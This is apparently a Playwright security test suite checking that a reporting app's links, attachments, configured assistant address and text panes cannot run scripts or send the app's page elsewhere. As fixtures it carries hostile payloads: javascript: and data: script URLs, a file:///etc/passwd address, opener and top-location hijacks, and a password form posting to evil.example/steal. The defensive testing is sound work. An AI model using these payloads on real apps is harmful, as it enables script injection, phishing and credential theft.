import { expect, test, type Locator, type Page } from '@playwright/test';
import { BASE_URL } from './harness';
import { RAN, hostileReplies, payloadTraces } from './hostile-road';
import { dismissStoryGuide, openDeskFromMenu, openMenu, signIn, signInToDesk, tapMenuEntry } from './road';
import { alterReports, closeFullScreen, desk, fullDrawing, jumpTo, openFullScreen, report } from './report-road';
import { STREAMS, listedStream, openStreamsTab } from './stream-road';

// Addresses a hostile server or another user hands the app, opened by a finger: only a web page
// (http or https, written whole) opens, in the phone's browser; nothing else opens, the app's own page
// never goes elsewhere and no script of an address runs.

test.afterEach(({ page }) => page.unrouteAll({ behavior: 'ignoreErrors' }));

const GOOD = 'https://good.example/page';
const BAD = {
  script: `javascript:document.title='${RAN}'`,
  data: `data:text/html,<script>top.document.title='${RAN}'</script>`,
  file: 'file:///etc/passwd',
  'no scheme': '//evil.example/page',
};

// A page elsewhere that would send the app's own page to another one: from the window it opened in
// at once, from a frame on a tap.
const ELSEWHERE =
  '<p>elsewhere</p><button onclick="try { top.location.href = \'https://evil.example/top\' } catch {} this.textContent = \'Tried\'">Continue</button>' +
  '<script>document.title = opener ? \'has opener\' : \'no opener\'; try { opener.location.href = \'https://evil.example/opener\' } catch {}</script>';

/** The other hosts: answered here, so whatever went there is seen. */
async function otherHosts(page: Page): Promise<string[]> {
  const reached: string[] = [];
  await page.context().route(/^https?:\/\/(good|evil)\.example\//, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: ELSEWHERE });
  });
  return reached;
}

/** Markup of links, one per address, each named by its kind. */
const links = (addresses: Record<string, string>) =>
  Object.entries(addresses)
    .map(([kind, href]) => `<a href="${href.replace(/"/g, '&quot;')}">${kind} link</a>`)
    .join(' ');

/** A stream of the Streams Desk with its comments written as `html`: the conversation. */
async function conversationWith(page: Page, html: string, stream = 'Florida store files'): Promise<Locator> {
  await hostileReplies(page, { only: (url) => url.search.includes('getstreamdetails'), write: (text, field) => (field === 'commentText' ? html : text) });
  await signIn(page, { site: 'acme' });
  await expect(desk(page)).toBeVisible();
  await dismissStoryGuide(page);
  await openDeskFromMenu(page, 'Streams Desk');
  const list = await openStreamsTab(page);
  await (await listedStream(list, stream)).tap();
  const conversation = page.locator('page-streams');
  await expect(conversation.locator('chat-bubble, .stream-description').first()).toBeVisible();
  return conversation;
}

interface Opener {
  place: string;
  /** The road to the place, the addresses put there; the element a finger taps for each kind. */
  road: (page: Page, addresses: Record<string, string>) => Promise<(kind: string) => Locator>;
  /** 'refused': the opener takes only the service's own addresses, the good one included. */
  outside?: 'refused';
}

const OPENERS: Opener[] = [
  {
    place: 'a link in a stream message',
    road: async (page, addresses) => {
      const conversation = await conversationWith(page, `Look: ${links(addresses)}`);
      return (kind) => conversation.locator('chat-bubble .chat-text a', { hasText: `${kind} link` }).first();
    },
  },
  {
    place: "a link in a stream's description",
    road: async (page, addresses) => {
      // A stream of one comment shows it as its description.
      const conversation = await conversationWith(page, `About: ${links(addresses)}`, 'Texas snack promotion');
      return (kind) => conversation.locator('.stream-description a', { hasText: `${kind} link` }).first();
    },
  },
  {
    place: "a file attachment's address",
    road: async (page, addresses) => {
      // Each tap on the file asks where it is; the service names the next address.
      const queue = ['script', 'data', 'file', 'no scheme', 'good'];
      const answers = queue.map((kind) => addresses[kind]);
      await page.route(`${STREAMS}getstreamcommentattachment`, (route) => route.fulfill({ json: { type: 'success', response: answers.shift() ?? '' } }));
      const conversation = await conversationWith(page, 'The files.');
      const file = conversation.locator('chat-bubble .chat-file', { hasText: 'Q3 report.pdf' });
      return () => file;
    },
    // The service names a file by its path on its own host: a whole address there is refused too.
    outside: 'refused',
  },
];

const refusal = (page: Page) => page.locator('ion-toast').filter({ hasText: 'only web pages (http or https) open in the app' });

for (const opener of OPENERS) {
  test(`hostile address: ${opener.place} opens only a web page`, async ({ page, context }) => {
    const reached = await otherHosts(page);
    const opened: string[] = [];
    context.on('page', (p) => opened.push(p.url()));
    const tapped = await opener.road(page, { ...BAD, good: GOOD });
    const app = page.url();
    for (const kind of Object.keys(BAD)) {
      const link = tapped(kind);
      if ((await link.count()) === 0) continue;
      // A link the sanitiser took the address of has nothing left to open; one that kept it is refused.
      const kept = (await link.getAttribute('href')) !== null;
      await link.tap();
      if (kept && !opener.outside) await expect(refusal(page).last(), kind).toBeVisible();
    }
    if (opener.outside === 'refused') {
      // The service's own file still opens: by then anything the other taps opened has opened too.
      const own = context.waitForEvent('page');
      await tapped('good').tap();
      expect(new URL((await own).url()).origin).toBe(BASE_URL);
    } else {
      // The web page opens outside the app; by then anything the other taps opened has opened too.
      const outside = context.waitForEvent('page');
      await tapped('good').tap();
      const window = await outside;
      expect(window.url()).toBe(GOOD);
      // The page there has no hold on the app's window.
      await expect(window).toHaveTitle('no opener');
    }
    expect(page.url()).toBe(app);
    expect(opened.filter((u) => u !== 'about:blank' && u !== GOOD && !u.startsWith(BASE_URL))).toEqual([]);
    expect(reached.filter((u) => u !== GOOD)).toEqual([]);
    expect(await payloadTraces(page)).toEqual([]);
  });
}

// The configuration's assistant address, read when the server is added, opens in the in-app browser.
for (const [kind, address] of Object.entries({ ...BAD, good: GOOD })) {
  test(`hostile address: the configured assistant address (${kind}) opens only as a web page`, async ({ page }) => {
    const reached = await otherHosts(page);
    await page.route(/\/sites\/assistant-script\/config\/app-config\.js/, async (route) => {
      const res = await route.fetch();
      const script = (await res.text()).replace(/doveqURI: "[^"]*"/, `doveqURI: ${JSON.stringify(address)}`);
      await route.fulfill({ response: res, body: script });
    });
    await signIn(page, { site: 'assistant-script' });
    await expect(desk(page)).toBeVisible();
    await dismissStoryGuide(page);
    const app = page.url();
    await openMenu(page);
    await tapMenuEntry(page.locator('ion-menu .menu-doveq'));
    const frame = page.locator('iframe.in-app-browser-frame');
    if (kind === 'good' || kind === 'no scheme') {
      // A web page, written whole or read against the app's own scheme.
      await expect(frame).toHaveAttribute('src', new RegExp(`^https?://(good|evil)\\.example/page`));
      // Its tap that would take the app's page elsewhere leaves the app where it was.
      const button = frame.contentFrame().locator('button');
      await button.tap();
      await expect(button).toHaveText('Tried');
      await page.locator('.in-app-browser-close').tap();
      await expect(frame).toHaveCount(0);
      await expect(desk(page)).toBeVisible();
    } else {
      await expect(refusal(page)).toBeVisible();
      await expect(frame).toHaveCount(0);
    }
    expect(page.url()).toBe(app);
    expect(reached.every((u) => /^https?:\/\/(good|evil)\.example\/page/.test(u))).toBe(true);
    expect(await payloadTraces(page)).toEqual([]);
  });
}

// A text pane of the server's with what else a page could be sent away or restyled by.
const PANE =
  '<p>Session ended</p><form action="https://evil.example/steal" method="post"><input name="pw" type="password"><button>Sign in</button></form>' +
  '<img src="assets/images/vesk-logo.png" usemap="#m" width="120" height="80"><map name="m"><area shape="default" href="https://evil.example/area"></map>' +
  '<p>Closing words</p><style>.report-page-title { color: rgb(255, 0, 0) !important }</style>';

test("hostile markup: a text pane's form and image map take the app's page nowhere, its style sheet restyles nothing", async ({ page }) => {
  const reached = await otherHosts(page);
  await alterReports(page, (r) => {
    for (const v of r.visualizerConfig?.visualizers ?? []) if (v.type === 'textPane') v.textPaneData = PANE;
  });
  await signInToDesk(page);
  await jumpTo(page, 'About this desk');
  await openFullScreen(page, 'About this desk');
  const pane = fullDrawing(page);
  await expect(pane.locator('p', { hasText: 'Closing words' })).toBeVisible();
  const app = page.url();
  await expect(report(page).locator('.report-page-title')).not.toHaveCSS('color', 'rgb(255, 0, 0)');

  await pane.locator('img').tap();
  await pane.locator('input').tap();
  await page.keyboard.type('hunter2');
  await page.keyboard.press('Enter');
  await pane.locator('button').tap();
  // Still the app: its report closes to the desk.
  await closeFullScreen(page);
  await expect(desk(page)).toBeVisible();
  expect(page.url()).toBe(app);
  expect(reached).toEqual([]);
});
